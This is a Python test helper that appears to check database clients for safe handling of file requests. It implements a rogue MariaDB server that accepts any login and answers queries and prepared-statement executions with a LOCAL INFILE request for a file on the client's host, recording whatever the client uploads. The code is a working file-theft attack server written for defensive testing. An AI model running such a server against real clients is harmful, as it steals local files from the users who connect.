#!/usr/bin/env python3
"""A database server of an attacker's own, for tests: it speaks just enough of the MariaDB
client protocol to log a client on (any login), answers SET and USE with OK, and answers every
other query, and every execution of a prepared statement, with a request for a local file of
the client's host. Whatever the client uploads is appended to UPLOADED; each query it gets is
a line of QUERIES. It writes its port to PORTFILE and serves until it is killed.

    file_requesting_server.py FILE UPLOADED QUERIES PORTFILE
"""
import socket
import struct
import sys
import threading

FILE, UPLOADED, QUERIES, PORTFILE = sys.argv[1:5]
OK = b"\x00\x00\x00\x02\x00\x00\x00"
COM_QUIT, COM_QUERY, COM_STMT_PREPARE, COM_STMT_EXECUTE, COM_STMT_CLOSE = 0x01, 0x03, 0x16, 0x17, 0x19


def packet(seq, payload):
    return struct.pack("<I", len(payload))[:3] + bytes([seq & 0xFF]) + payload


def read_exact(conn, n):
    data = b""
    while len(data) < n:
        part = conn.recv(n - len(data))
        if not part:
            return None
        data += part
    return data


def read_packet(conn):
    head = read_exact(conn, 4)
    if head is None:
        return None, None
    body = read_exact(conn, int.from_bytes(head[:3], "little"))
    return head[3], body


def note(path, data):
    with open(path, "ab") as out:
        out.write(data)


def request_file(conn, seq):
    conn.sendall(packet(seq + 1, b"\xfb" + FILE.encode()))
    while True:
        seq, data = read_packet(conn)
        if data is None:
            return
        if not data:
            break
        note(UPLOADED, data)
    conn.sendall(packet(seq + 1, OK))


def serve(conn):
    caps = 1 | 2 | 4 | 8 | 128 | 512 | 8192 | 32768 | (1 << 16) | (1 << 17) | (1 << 18) | (1 << 19)
    salt = b"abcdefghijklmnopqrst"
    greeting = (b"\x0a" + b"5.5.5-10.11.0-fake\x00" + struct.pack("<I", 7) + salt[:8] + b"\x00" +
                struct.pack("<H", caps & 0xFFFF) + b"\x21" + struct.pack("<H", 2) + struct.pack("<H", caps >> 16) +
                bytes([21]) + b"\x00" * 10 + salt[8:] + b"\x00" + b"mysql_native_password\x00")
    conn.sendall(packet(0, greeting))
    seq, _ = read_packet(conn)
    if seq is None:
        return
    conn.sendall(packet(seq + 1, OK))
    while True:
        seq, body = read_packet(conn)
        if not body or body[0] == COM_QUIT:
            return
        command = body[0]
        if command in (COM_QUERY, COM_STMT_PREPARE):
            note(QUERIES, body[1:] + b"\n")
        if command == COM_QUERY and body[1:].lstrip()[:4].upper() not in (b"SET ", b"USE "):
            request_file(conn, seq)
        elif command == COM_STMT_EXECUTE:
            request_file(conn, seq)
        elif command == COM_STMT_PREPARE:
            conn.sendall(packet(seq + 1, b"\x00" + struct.pack("<IHHxH", 1, 0, 0, 0)))
        elif command != COM_STMT_CLOSE:
            conn.sendall(packet(seq + 1, OK))


def main():
    listener = socket.socket()
    listener.bind(("127.0.0.1", 0))
    listener.listen(8)
    with open(PORTFILE + ".tmp", "w") as out:
        out.write(str(listener.getsockname()[1]))
    import os
    os.rename(PORTFILE + ".tmp", PORTFILE)
    while True:
        conn, _ = listener.accept()
        threading.Thread(target=lambda: (serve(conn), conn.close()), daemon=True).start()


if __name__ == "__main__":
    main()
